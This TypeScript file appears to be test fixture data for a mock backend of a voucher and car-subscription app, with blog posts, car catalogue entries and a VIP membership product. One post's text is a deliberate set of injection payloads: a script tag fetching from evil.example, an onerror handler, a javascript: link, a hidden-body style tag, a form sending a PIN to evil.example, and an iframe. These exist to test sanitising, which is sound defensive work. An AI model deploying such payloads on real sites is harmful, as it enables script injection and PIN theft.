import Big from "big.js";
import { pictureUrl } from "../brand-media.ts";
import { serverTime } from "../server-time.ts";

/** The platform's content the home page shows: posts, cars and the VIP offer. */

const MEDIA = "https://media.kelmora.example";
const DAY_MS = 24 * 60 * 60 * 1000;

interface PostSource {
  category: string;
  title: string;
  text: string;
  views: number;
  /** A video of the stand-in's media in place of the picture. */
  video?: string;
}

/** What a post's text holds that must never run, call out, restyle the app or submit. */
export const HOSTILE_POST_TEXT = [
  "<p>Tips &amp; tricks for &lt;new&gt; members &eacute;t&eacute; &#128079;</p>",
  '<script>window.__hostilePost = "script"; fetch("https://evil.example/script")</script>',
  '<img src="https://evil.example/pixel.png" onerror="window.__hostilePost = \'onerror\'">',
  "<a href=\"javascript:window.__hostilePost = 'link'\">Read more</a>",
  "<style>body { display: none !important; }</style>",
  '<form action="https://evil.example/form" method="post"><input name="pin"><button>Send</button></form>',
  '<iframe src="https://evil.example/frame"></iframe>',
  '<p style="position:fixed;inset:0;background:red">Keep your PIN to yourself.</p>',
].join("");

const POSTS: readonly PostSource[] = [
  {
    category: "Vouchers",
    title: "Three ways to get more from your vouchers",
    text: "<p>Buy when the bonus is highest, <strong>redeem in the store</strong> and keep an eye on the KLMT you earn with each card.</p>",
    views: 412,
  },
  {
    category: "Crypto",
    title: "What moves the KLMT price",
    text: "<p>The premium pool prices KLMT from its vouchers and tokens: every swap moves it a little.</p>",
    views: 268,
    video: "daily-tip.webm",
  },
  {
    category: "Community",
    title: "Meet the mentors of Ljubljana",
    text: "<p>Petra, Jana and Ema answer members' questions every week, in <em>Slovenian</em> and English.</p>",
    views: 133,
  },
  {
    category: "Mobility",
    title: "A year with an electric city car",
    text: "<p>Deposit in twelve installments, then one monthly fee with insurance and tyres included.</p>",
    views: 97,
  },
  {
    category: "Vouchers",
    title: "New brands in the catalogue this month",
    text: "<p>Intersport, Müller and the Universal Gift Card joined the Slovenian catalogue.</p>",
    views: 301,
  },
  {
    category: "Community",
    title: "How a VIP circle grows",
    text: "<p>Five direct VIPs fill the first circle; their VIPs fill the next ones.</p>",
    views: 188,
  },
  {
    category: "Crypto",
    title: "The exchange maximum, explained",
    text: "<p>Shopping, sharing and riding raise how many tokens you may exchange each month.</p>",
    views: 76,
  },
  {
    category: "News",
    title: "Kelmora at the spring conference",
    text: "<p>Two days in Milan with the team, the mentors and the first Kel:Prime holders.</p>",
    views: 54,
  },
  {
    category: "Security",
    title: "Five habits that keep your wallet safe",
    text: HOSTILE_POST_TEXT,
    views: 45,
  },
  {
    category: "Vouchers",
    title: "Gift cards for the holidays",
    text: "<p>Give a voucher of any brand in the catalogue &ndash; the bonus KLMT stay with you.</p>",
    views: 39,
    video: "daily-tip.webm",
  },
  {
    category: "Mobility",
    title: "Charging on the road: a short guide",
    text: "<p>Most stations take the app's card; <strong>fast chargers</strong> fill 80% in half an hour.</p>",
    views: 28,
  },
  {
    category: "News",
    title: "The app now speaks ten languages",
    text: "<p>Italiano, Deutsch, Slovenščina and seven more: choose yours in the settings. 🌍</p>",
    views: 17,
  },
];

const FIRST_POST_ID = 501;
/** The first post comes liked: a member who never clapped finds it so. */
const LIKED_AT_FIRST = FIRST_POST_ID;

/** The members' claps: by member, the posts whose liked state a clap turned. */
export class BlogLikes {
  private readonly byMember = new Map<number, Set<number>>();

  isLiked(memberId: number | null, postId: number): boolean {
    const turned = memberId !== null && (this.byMember.get(memberId)?.has(postId) ?? false);
    return (postId === LIKED_AT_FIRST) !== turned;
  }

  /** One clap: a like, or the like taken back; false for a post there is none of. */
  toggle(memberId: number, postId: number): boolean {
    if (!POSTS[postId - FIRST_POST_ID]) return false;
    let turned = this.byMember.get(memberId);
    if (!turned) {
      turned = new Set();
      this.byMember.set(memberId, turned);
    }
    if (!turned.delete(postId)) turned.add(postId);
    return true;
  }
}

function postJson(post: PostSource, id: number, media: URL, liked: boolean) {
  const index = id - FIRST_POST_ID;
  const written = `2026-03-${String(24 - index * 2).padStart(2, "0")} 10:00:00`;
  return {
    id,
    is_liked: liked ? 1 : 0,
    category_name: post.category,
    intro_title: post.title,
    question_language: "en",
    blog_subtitle: null,
    // the card writes the title over its picture: the picture carries the category
    blog_image: pictureUrl(media, post.category),
    video_links: null,
    video_short_links: null,
    video_file: post.video ? new URL(post.video, media).href : "",
    blog_text: post.text,
    sorting_number: index + 1,
    created_at: written,
    updated_at: written,
    category_slug: post.category.toUpperCase(),
    // a like counts one: the first post's count holds the like it comes with
    view_count: post.views + Number(liked) - Number(id === LIKED_AT_FIRST),
  };
}

/**
 * "getBlogs": the posts, newest first, their pictures served by the stand-in under `media`,
 * liked as the member clapped (as nobody did, without a member).
 */
export function blogsAnswer(media: URL, likes: BlogLikes, memberId: number | null) {
  return POSTS.map((post, index) => {
    const id = FIRST_POST_ID + index;
    return postJson(post, id, media, likes.isLiked(memberId, id));
  });
}

/** "getBlogDetails/{id}": the other posts of the post's category; null for no such post. */
export function relatedBlogsAnswer(
  postId: number,
  media: URL,
  likes: BlogLikes,
  memberId: number | null,
) {
  const post = POSTS[postId - FIRST_POST_ID];
  if (!post) return null;
  return blogsAnswer(media, likes, memberId).filter(
    (each) => each.category_name === post.category && each.id !== postId,
  );
}

interface CarSource {
  name: string;
  /** The monthly fee of the 12-month subscription, the car's "from" price. */
  price: string;
  range: number;
  /** Booked by another member for this many days from now. */
  bookedForDays?: number;
  /** Euro; 500 unless named. */
  deposit?: string;
}

const DEFAULT_DEPOSIT = "500.00";

/** The subscription periods of every car, and what each adds to the 12-month fee, in euro. */
const PERIODS: readonly { months: number; surcharge: number }[] = [
  { months: 6, surcharge: 40 },
  { months: 12, surcharge: 0 },
  { months: 24, surcharge: -20 },
];

/** The car categories with their cars; a car's id is its category's times 100 plus its place. */
const CAR_CATEGORIES: readonly {
  id: number;
  name: string;
  klmtBurning: string;
  body: string;
  seats: string;
  cars: readonly CarSource[];
}[] = [
  {
    id: 1,
    name: "City",
    klmtBurning: "150.00",
    body: "Hatchback",
    seats: "4",
    cars: [
      { name: "Fiat 500e", price: "300.00", range: 320 },
      { name: "Renault Zoe", price: "309.00", range: 390, bookedForDays: 45 },
      { name: "Dacia Spring", price: "249.00", range: 230 },
      { name: "Peugeot e-208", price: "329.00", range: 400 },
      { name: "Mini Cooper SE", price: "359.00", range: 300 },
    ],
  },
  {
    id: 2,
    name: "Family",
    klmtBurning: "225.50",
    body: "SUV",
    seats: "5",
    cars: [
      { name: "Škoda Enyaq", price: "449.00", range: 530 },
      { name: "Kia EV6", price: "489.00", range: 520, deposit: "1500.00" },
      { name: "Hyundai Ioniq 5", price: "479.00", range: 500 },
      { name: "Volkswagen ID.4", price: "469.00", range: 520 },
    ],
  },
  {
    id: 3,
    name: "Premium",
    klmtBurning: "480.00",
    body: "Saloon",
    seats: "5",
    // every car booked: the catalogue offers to request a new one
    cars: [
      { name: "Tesla Model 3", price: "689.00", range: 560, bookedForDays: 60, deposit: "2000.00" },
      { name: "BMW i4", price: "749.00", range: 520, bookedForDays: 120, deposit: "2000.00" },
    ],
  },
];

/** A car of the catalogue by its id; none for an id no car has. */
function carOf(carId: number) {
  const category = CAR_CATEGORIES.find((entry) => entry.id === Math.floor(carId / 100));
  return category?.cars[(carId % 100) - 1] ?? null;
}

/** What a car is subscribed for: its deposit and each period's monthly fee, in euro. */
export interface CarTerms {
  readonly deposit: Big;
  readonly months: ReadonlyMap<number, Big>;
}

export function carTerms(carId: number): CarTerms | null {
  const car = carOf(carId);
  if (!car) return null;
  return {
    deposit: new Big(car.deposit ?? DEFAULT_DEPOSIT),
    months: new Map(
      PERIODS.map(({ months, surcharge }) => [months, new Big(car.price).plus(surcharge)]),
    ),
  };
}

/** "carsDuration": a car's periods as the server writes them, "12 months" to "300.00 EUR". */
export function carDurationsAnswer(carId: number): Record<string, string> {
  const terms = carTerms(carId);
  if (!terms) return {};
  return Object.fromEntries(
    [...terms.months].map(([months, fee]) => [`${months} months`, `${fee.toFixed(2)} EUR`]),
  );
}

export function carCategoriesAnswer() {
  return CAR_CATEGORIES.map((category) => ({
    id: category.id,
    category_name: category.name,
    km_included: "1250",
    price_over_km: "0.20",
    services_included: "Insurance, service, tyres",
    klmt_burning: category.klmtBurning,
    klmt_burning_for_over_rate: "2",
    bonus: "5",
    status: "1",
    created_at: "2025-09-01 08:00:00",
    updated_at: "2026-01-15 08:00:00",
    car_names: category.cars.map((car) => car.name).join(", "),
    car_low_price: Math.min(...category.cars.map((car) => Number(car.price))).toFixed(2),
  }));
}

/** The cars of a category, their pictures served under `media`; none for an unknown category. */
export function carsAnswer(categoryId: number, media: URL, now: Date) {
  const category = CAR_CATEGORIES.find((entry) => entry.id === categoryId);
  if (!category) return [];
  return category.cars.map((car, index) => ({
    id: categoryId * 100 + index + 1,
    category_name: category.name,
    car_name: car.name,
    car_image_one: pictureUrl(media, car.name),
    car_image_two: null,
    car_image_three: null,
    car_image_four: null,
    car_image_five: null,
    price: car.price,
    deposit: car.deposit ?? DEFAULT_DEPOSIT,
    monthly_limit: "1250",
    over_limit: "0.20",
    services: "Insurance, service, tyres",
    transmission: "Automatic",
    body_type: category.body,
    car_year: "2025",
    car_number_of_doors: "5",
    fuel_type: "Electric",
    engine_type: "Electric",
    volume_tank: "0",
    motor_transmition: "Automatic",
    engine_volume: "0",
    car_color: "White",
    number_of_seats: category.seats,
    car_consumption: "15 kWh/100 km",
    medium_consumption: "16 kWh/100 km",
    range: car.range,
    gift_value: 5,
    car_condition_one: "Minimum 12 months",
    car_condition_two: "Free cancellation in the first 14 days",
    book_until:
      car.bookedForDays === undefined
        ? null
        : serverTime(new Date(now.getTime() + car.bookedForDays * DAY_MS)).slice(0, 10),
    car_availability_date: "2026-05-01",
  }));
}

/** "getProductById/89": the VIP membership, at the price its checkout's order is charged. */
export function vipProductAnswer(klmtPrice: number, price: number) {
  return {
    id: 89,
    category_id: 3,
    product_title: "VIP membership",
    product_image: `${MEDIA}/products/vip.png`,
    description: "<p>30 days of VIP: royalties on your network and better voucher rates.</p>",
    success_message: "Welcome to VIP!",
    additional_information: null,
    price: price.toFixed(2),
    coin: "0",
    credit: "0",
    klmt: klmtPrice > 0 ? (price / klmtPrice).toFixed(6) : "0",
    limit_quantity_per_order: 1,
    is_credit_bonus: 0,
    is_coin_bonus: 0,
    is_klmt_bonus: 0,
    invitation_code: 0,
    sold_count: 1290,
    per_day_klmt: 0,
    status: 1,
    payment_status: 1,
    product_type: "membership",
    tags: "vip",
    invoice_product_title: "VIP membership 30 days",
    till_date: null,
    bonus_klmt: 0,
    limit_purchase_per_group_or_status: ["MEMBER", "VIP (INACTIVE)"],
    who_recevice_commisions: ["VIP", "SUPER VIP"],
  };
}
